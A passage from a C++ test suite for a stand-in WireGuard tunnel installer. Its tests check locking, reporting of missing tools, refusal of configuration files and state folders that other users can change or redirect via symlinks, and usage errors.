        "Another change of the VPN tunnel is still under way: try again once it has finished\n";
    // "PrivateKey = second" is not a valid key, yet the answer is the lock message. So the lock is
    // taken before the configuration is checked, and the copy keeps plain.
    EXPECT_EQ(install("[Interface]\nPrivateKey = second\n").standard_error, gave_up);
    EXPECT_EQ(runs(), before) << "nothing was changed";
    EXPECT_EQ(read_text(copy()), std::string(plain));
}

TEST_F(StandinTool, WhatTheSystemLacksIsNamedBeforeAnythingRuns) {
    // bare is a PATH folder that starts empty and gains one tool at a time, so each check shows
    // the next missing piece in order.
    const std::string bare = temp / "bare";
    fs::create_directories(bare);
    const auto offer = [&](const std::string& name, const std::string& target) {
        fs::create_symlink(target, bare + "/" + name);
    };
    const auto check = [&](const std::string& config, const std::string& message) {
        const auto out = install(config, bare);
        EXPECT_EQ(out.exit_code, 1) << message;
        EXPECT_EQ(out.standard_error, message + "\n");
    };

    check(plain,
          "WireGuard's tools are not installed: install wireguard-tools (apt install "
          "wireguard-tools)");
    offer("wg-quick", temp / "bin/wg-quick");
    offer("wg", "/usr/bin/wg");
    // The probe link hvprobe0 can be created only when the kernel has WireGuard, and then the
    // wireguard-go message cannot appear.
    if (sh("ip link add hvprobe0 type wireguard 2>/dev/null && ip link del hvprobe0")) {
        std::cout << "this kernel has WireGuard: a missing wireguard-go cannot be shown\n";
    } else {
        check(plain,
              "This system has neither the kernel's WireGuard nor wireguard-go: install "
              "wireguard-go (apt install wireguard-go)");
    }
    offer("wireguard-go", "/usr/bin/wireguard-go");
    check(std::string(plain) + "DNS = 10.0.0.53\n",
          "The VPN configuration sets DNS servers, which needs resolvconf: install openresolv or "
          "systemd-resolved (apt install openresolv)");
    const std::string full_tunnel =
        "A full tunnel (0.0.0.0/0 or ::/0) needs nft or "
        "iptables-restore: install nftables (apt install nftables)";
    // Any ::/0 among the AllowedIPs makes the tunnel a full tunnel, and Table = auto still needs a
    // firewall tool.
    check(std::string(plain) + "[Peer]\nAllowedIPs = 10.1.0.0/16, ::/0\n", full_tunnel);
    check(std::string(plain) + "Table = auto\n[Peer]\nAllowedIPs = 0.0.0.0/0\n", full_tunnel);
    EXPECT_FALSE(fs::exists(runs_file));

    // Search domains alone go nowhere near resolvconf; a table of its own needs no marks.
    const auto fine = install(std::string(plain) +
                                  "DNS = corp.example\nTable = off\n[Peer]\n"
                                  "AllowedIPs = 0.0.0.0/0\n",
                              bare);
    EXPECT_EQ(fine.exit_code, 0) << fine.standard_error;
}

TEST_F(StandinTool, AsRootItReadsOnlyWhatNoOtherUserCanChangeOrRedirect) {
    struct Case {
        std::string make;  // shell commands in the folder T
        std::string path;  // under T
        std::string for_user;
        std::string refusal;  // "" when the file is read; else the end of the one line
    };
    // An empty for_user sets no PKEXEC_UID, so the run counts as root's own.
    const std::string root_itself;
    const std::string user = "4242";
    // The cases build on one another in T: a and b come from earlier cases and are reused by
    // a/to-b, and d/link points to d/mine. Each case runs its make step, an install, and an
    // uninstall. A symlink is followed, and what is judged is the folder it resolves to.
    const std::vector<Case> cases = {
        {"mkdir -p a/real && cp conf a/real/vpn.conf && ln -s real a/link", "a/link/vpn.conf",
         root_itself, ""},
        {"mkdir b && cp conf b/vpn.conf && chown 65534 b", "b/vpn.conf", root_itself,
         " is refused: another user can change T/b"},
        {"mkdir -m 0775 c && cp conf c/vpn.conf", "c/vpn.conf", root_itself,
         " is refused: another user can change T/c"},
        // A folder such as /tmp: only its entries of root's or the user's can be trusted.
        {"mkdir -m 1777 d && mkdir d/mine && cp conf d/mine/vpn.conf", "d/mine/vpn.conf",
         root_itself, ""},
        {"mkdir d/theirs && cp conf d/theirs/vpn.conf && chown 65534 d/theirs", "d/theirs/vpn.conf",
         root_itself, " is refused: another user can change T/d/theirs"},
        {"ln -s mine d/link && chown -h 65534 d/link", "d/link/vpn.conf", root_itself,
         " is refused: another user can change T/d/link"},
        {"ln -s ../b a/to-b", "a/to-b/vpn.conf", root_itself,
         " is refused: another user can change T/b"},
        {"cp conf a/open.conf && chmod 0606 a/open.conf", "a/open.conf", root_itself,
         " is refused: another user can change T/a/open.conf"},
        {"mkdir e && cp conf e/vpn.conf && chown 4242 e/vpn.conf", "e/vpn.conf", user, ""},
        {"mkdir f && cp conf f/vpn.conf && chown 4242 f/vpn.conf && chmod 0620 f/vpn.conf",
         "f/vpn.conf", user, " is refused: another user can change T/f/vpn.conf"},
        {"", "a/real/vpn.conf", user, " is not a file of the user who asked for the tunnel"},
        {"", "e/vpn.conf", "65534", " is not a file of the user who asked for the tunnel"},
    };
    const std::string folder = temp / "T";
    fs::create_directories(folder);
    write_text(folder + "/conf", plain);
    // Only the "T" of each "T/" is replaced, so "T/b" becomes folder + "/b". The search then skips
    // past the inserted folder, whose own path ends in T, so that it is not replaced again and
    // again.
    const auto in_folder = [&](std::string text) {
        for (auto at = text.find("T/"); at != std::string::npos; at = text.find("T/", at + 1)) {
            text.replace(at, 1, folder);
            at += folder.size();
        }
        return text;
    };
    for (const auto& c : cases) {
        // An empty make step becomes true, so the cd into the folder is still checked.
        ASSERT_TRUE(sh("cd " + folder + " && " + (c.make.empty() ? "true" : c.make))) << c.make;
        const std::string path = folder + "/" + c.path;
        const std::vector<std::string> env =
            c.for_user.empty() ? std::vector<std::string>{}
                               : std::vector<std::string>{"PKEXEC_UID=" + c.for_user};
        const auto out = run({"/installtunnelservice", path}, "", env);
        if (c.refusal.empty()) {
            EXPECT_EQ(out.exit_code, 0) << c.path << ": " << out.standard_error;
            EXPECT_EQ(read_text(copy()), std::string(plain)) << c.path;
        } else {
            EXPECT_EQ(out.exit_code, 1) << c.path;
            EXPECT_EQ(out.standard_error,
                      "The VPN configuration " + path + in_folder(c.refusal) + "\n");
        }
        (void)uninstall();
    }
}

TEST_F(StandinTool, KeepsItsStateOnlyWhereRootAloneCanChangeAnything) {
    const std::string refused =
        " is not a folder that only root can change, so the VPN tool keeps nothing there\n";
    const std::string remove_it =
        "/run/halvoren-wireguard is not a folder that only root can change: remove it\n";
    struct Unsafe {
        std::string make;  // a shell command that makes the state folder's path unsafe
        std::string undo;
        std::string message;
    };
    // The four cases are a symlink at the state path, a folder owned by uid 65534, a folder of
    // mode 0777, and /run itself at mode 1777. Each case is undone before the next.
    const std::vector<Unsafe> cases = {
        {"ln -s " + (temp / "elsewhere") + " /run/halvoren-wireguard", "rm /run/halvoren-wireguard",
         remove_it},
        {"mkdir /run/halvoren-wireguard && chown 65534 /run/halvoren-wireguard",
         "rm -r /run/halvoren-wireguard", remove_it},
        {"mkdir -m 0777 /run/halvoren-wireguard", "rm -r /run/halvoren-wireguard", remove_it},
        {"chmod 1777 /run", "chmod 0755 /run", "/run" + refused},
    };
    fs::create_directories(temp / "elsewhere");
    for (const auto& c : cases) {
        ASSERT_TRUE(sh(c.make));
        EXPECT_EQ(install(plain).standard_error, c.message) << c.make;
        EXPECT_EQ(uninstall().standard_error, c.message) << c.make;
        ASSERT_TRUE(sh(c.undo));
    }
    // Nothing may have been written through the symlink into elsewhere.
    EXPECT_TRUE(fs::is_empty(temp / "elsewhere"));
    EXPECT_FALSE(fs::exists(runs_file));

    // A folder that an older version made for root alone is taken over as it is.
    ASSERT_TRUE(sh("mkdir -m 0700 /run/halvoren-wireguard"));
    // A root-only folder of mode 0700 is accepted and left at mode 0755.
    EXPECT_EQ(install(plain).exit_code, 0);
    EXPECT_EQ(test_support::mode_of(state()), 0755u);
}

TEST_F(StandinTool, OtherCommandLinesGetTheUsage) {
    write_text(temp / "vpn.conf", plain);
    // Wrong switches, a missing path and an extra argument all get the same usage line.
    const std::vector<std::vector<std::string>> lines = {
        {},
        {"/installtunnel", temp / "vpn.conf"},
        {"/uninstalltunnel", "vpn"},
        {"/installtunnelservice"},
        {"/installtunnelservice", temp / "vpn.conf", "extra"},
    };
    for (const auto& line : lines) {
        const auto out = run(line);
        EXPECT_EQ(out.exit_code, 1);
        EXPECT_EQ(out.standard_error,
                  "usage: wireguard.exe /installtunnelservice <path of NAME.conf> | "
                  "/uninstalltunnelservice <NAME>\n");
    }
    // "tunnel-name-too-long" is 20 characters, five over the limit of 15. Its hyphens are allowed
    // characters.
    EXPECT_EQ(run({"/installtunnelservice", temp / "tunnel-name-too-long.conf"}).standard_error,
              "The configuration file must be named NAME.conf, NAME being at most 15 letters, "
              "digits or _=+.-\n");
    EXPECT_EQ(run({"/installtunnelservice", temp / "absent.conf"}).standard_error,
              "Cannot read the VPN configuration " + (temp / "absent.conf") +
                  ": No such file or directory (os error 2)\n");
    // A name containing "/" is not taken as a tunnel name.
    EXPECT_EQ(run({"/uninstalltunnelservice", "no/such"}).standard_error,
              "Not a tunnel name: no/such\n");
    EXPECT_FALSE(fs::exists(runs_file));
}

}  // namespace
}  // namespace halvoren::tunnel_test
